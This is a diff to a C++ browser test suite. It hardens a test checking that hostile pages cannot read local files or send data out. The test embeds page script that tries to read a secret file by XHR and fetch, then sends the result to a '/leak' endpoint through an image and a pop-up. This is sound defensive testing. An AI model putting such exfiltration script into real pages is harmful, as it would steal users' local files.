@@ -979,7 +979,7 @@ TEST_F(BrowserWindow, FindDialogSearchesThePageByCaseAndDirection) {
 }
 
 // A hostile page shown as a result reads no local file; neither it nor one opened by Load HTML (whose
-// profile lets local pages read the files beside them) sends anything out.
+// profile lets local pages read the files beside them) sends anything out, by an image or a pop-up.
 TEST_F(BrowserWindow, PagesReadNoLocalFileAndSendNothingOut) {
   const fs::path folder = test::MakeTempDir("hostile");
   const fs::path secret = folder / "secret.txt";
@@ -988,9 +988,9 @@ TEST_F(BrowserWindow, PagesReadNoLocalFileAndSendNothingOut) {
       QUrl::fromLocalFile(QString::fromStdString(secret.string())).toString().toStdString();
   const std::string page =
       "<html><body><div id='xhr'>waiting</div><div id='fetch'>waiting</div><script>"
-      "function send(d){var i=new Image();i.src='" +
+      "function send(d){var u='" +
       Server.Base() +
-      "/leak?data='+encodeURIComponent(d);}"
+      "/leak?data='+encodeURIComponent(d);var i=new Image();i.src=u;window.open(u);}"
       "function show(id,t){document.getElementById(id).textContent=id+':'+t;send(t);}"
       "try{var x=new XMLHttpRequest();x.open('GET','" +
       target +
@@ -1017,14 +1017,19 @@ TEST_F(BrowserWindow, PagesReadNoLocalFileAndSendNothingOut) {
       w->OpenFileChooser = [&] { return (folder / "hostile.html").string(); };
       w->actLoadHTMLExecute();
     }
-    ASSERT_TRUE(PageShows(w, "xhr:") && PageShows(w, "fetch:")) << Text(w->CurrentPage()).toStdString();
-    const QString shown = Text(w->CurrentPage());
+    // A pop-up the page opened would take the current tab.
+    QWebEnginePage* hostile = w->CurrentPage();
+    ASSERT_TRUE(test::PumpUntil([&] {
+      return Text(hostile).contains("xhr:") && Text(hostile).contains("fetch:");
+    })) << Text(hostile).toStdString();
+    const QString shown = Text(hostile);
     if (result) {
       EXPECT_FALSE(shown.contains("top secret")) << shown.toStdString();
       EXPECT_TRUE(shown.contains("xhr:failed") && shown.contains("fetch:failed")) << shown.toStdString();
     }
     // Nothing to wait for when the image is refused: a bounded wait for a request that must not come.
     EXPECT_FALSE(test::PumpUntil([&] { return leaks() > 0; }, 1000));
+    EXPECT_EQ(w->CurrentPage(), hostile);
   }
 }
 
